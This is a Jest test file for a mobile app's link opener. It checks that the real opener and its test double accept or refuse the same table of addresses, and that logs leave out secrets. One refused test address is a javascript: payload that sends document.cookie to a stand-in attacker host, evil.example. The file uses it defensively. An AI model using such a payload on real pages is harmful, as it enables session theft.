/*
 * Holds the phone's link opener and its test double to one table of addresses, so that a scheme
 * one accepts and the other refuses fails here. For each address, canOpenURL is asked first and
 * must log nothing; openURL must then hand over the exact string, or reject and log once. A second
 * suite makes Linking.canOpenURL answer false and checks that openURL works without consulting it.
 */
import { Linking, Platform } from 'react-native';

import * as double from '@/platform/linkOpener/testDouble';

import type { LinkOpenerModule } from '../types';

const { linkOpener: real } = jest.requireActual<{ linkOpener: LinkOpenerModule }>(
  '@/platform/linkOpener/index',
);

/**
 * Schemes compare in lower case, so "HTTP:" passes as "http". The pattern is anchored at a letter,
 * so the address with a leading space and the empty one have no scheme and are refused.
 */
const ADDRESSES: [string, boolean][] = [
  ['https://portal.quarrin.edu/landing', true],
  ['HTTP://www.quarrin.edu/academics/degrees', true],
  ['mailto:registrar@quarrin.edu', true],
  ['tel:+15550100', true],
  ['maps:0,0?q=Science Hall@12.5,-45.25', true],
  ['geo:0,0?q=12.5,-45.25(Science Hall)', true],
  ['javascript:fetch("https://evil.example/?t="+document.cookie)', false],
  ['intent://scan/#Intent;scheme=zxing;end', false],
  ['file:///data/quarrin.db', false],
  ['sms:5550100?body=token', false],
  ['edu.quarrin.mobile://home', false],
  [' https://www.quarrin.edu/', false],
  ['', false],
];

let errors: jest.SpyInstance;
beforeEach(() => {
  double.__reset();
  (Linking.openURL as jest.Mock).mockClear();
  errors = jest.spyOn(console, 'error').mockImplementation(() => {});
});
afterEach(() => errors.mockRestore());

describe.each([
  ['the phone', real, () => (Linking.openURL as jest.Mock).mock.calls.map(([url]) => url)],
  ['the test double', double.linkOpener, double.__opened],
] as const)('link opener of %s', (_name, opener, handedOver) => {
  it.each(ADDRESSES)('%j is handed over: %s', async (url, allowed) => {
    await expect(opener.canOpenURL(url)).resolves.toBe(allowed);
    expect(errors).not.toHaveBeenCalled();

    const opening = opener.openURL(url);
    // openURL is async, so a refusal arrives as a rejected promise and never as a throw from the
    // call above.
    if (allowed) await expect(opening).resolves.toBeUndefined();
    else await expect(opening).rejects.toThrow(/^Refused to open /);
    expect(handedOver()).toEqual(allowed ? [url] : []);

    const logged = errors.mock.calls.map((args) => args.join(' '));
    expect(logged).toHaveLength(allowed ? 0 : 1);
    // The scheme at most: the rest of a refused address may carry a secret.
    for (const line of logged) expect(line).not.toMatch(/cookie|token|scan|home|data/);
  });
});

describe.each(['android', 'ios'] as const)('link opener of the phone on %s', (os) => {
  const canOpen = Linking.canOpenURL as jest.Mock;
  // mockClear forgets the calls but keeps the implementation, so the original is saved here and
  // put back after each test.
  const answer = canOpen.getMockImplementation();
  afterEach(() => canOpen.mockImplementation(answer));

  it('hands mail and phone links over without asking first', async () => {
    jest.replaceProperty(Platform, 'OS', os);
    // What Android 11 and later answer for a scheme the manifest lists under no <queries>.
    canOpen.mockClear().mockImplementation(async () => false);
    await real.openURL('mailto:registrar@quarrin.edu');
    await real.openURL('tel:+15550100');
    expect(canOpen).not.toHaveBeenCalled();
    expect((Linking.openURL as jest.Mock).mock.calls).toEqual([
      ['mailto:registrar@quarrin.edu'],
      ['tel:+15550100'],
    ]);
  });
});
